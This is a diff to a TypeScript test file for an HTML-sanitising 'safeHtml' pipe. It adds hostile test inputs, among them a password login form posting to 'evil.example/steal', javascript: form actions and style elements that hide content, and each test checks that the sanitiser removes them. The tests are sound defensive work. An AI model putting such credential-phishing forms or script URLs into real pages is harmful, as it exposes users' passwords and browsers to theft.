@@ -38,6 +38,18 @@ const HOSTILE: Array<[string, string, (out: HTMLElement) => void]> = [
   ['form action', '<form action="javascript:window.__ran=1"><button formaction="javascript:1">b</button></form>', (el) => {
     expect(el.innerHTML).not.toMatch(/javascript:/i);
   }],
+  ['style element', '<p>Hi</p><style>.x { display: none }</style>', (el) => {
+    expect(el.querySelector('style')).toBeNull();
+    expect(el.innerHTML).not.toContain('display: none');
+  }],
+  ['password form posting to another host', '<form action="https://evil.example/steal" method="post"><input type="password" name="pwd"><button>Log in</button></form><p>Hi</p>', (el) => {
+    expect(el.querySelector('form, input, button')).toBeNull();
+    expect(el.innerHTML).not.toContain('evil.example');
+    expect(el.querySelector('p')!.textContent).toBe('Hi');
+  }],
+  ['form controls', '<textarea>t</textarea><select><option>o</option></select><fieldset><input value="x"></fieldset>', (el) => {
+    expect(el.querySelector('textarea, select, option, fieldset, input')).toBeNull();
+  }],
   ['handler on a styled span', '<span style="color: red" onmouseover="window.__ran=1">x</span>', (el) => {
     expect(el.querySelector('span')!.getAttribute('style')).toContain('color');
     expect(el.querySelector('span')!.hasAttribute('onmouseover')).toBe(false);
@@ -129,6 +141,18 @@ describe('safeHtml pipe', () => {
       }
     }
     expect((window as any).__ran).toBeUndefined();
+  });
+
+  it('a style element in a service text cannot hide the rest of the app', () => {
+    const outside = document.createElement('p');
+    outside.className = 'x';
+    document.body.appendChild(outside);
+    try {
+      render('Hello<style>.x { display: none }</style>');
+      expect(getComputedStyle(outside).display).not.toBe('none');
+    } finally {
+      outside.remove();
+    }
   });
 
   it('gives an empty result for a missing text', () => {
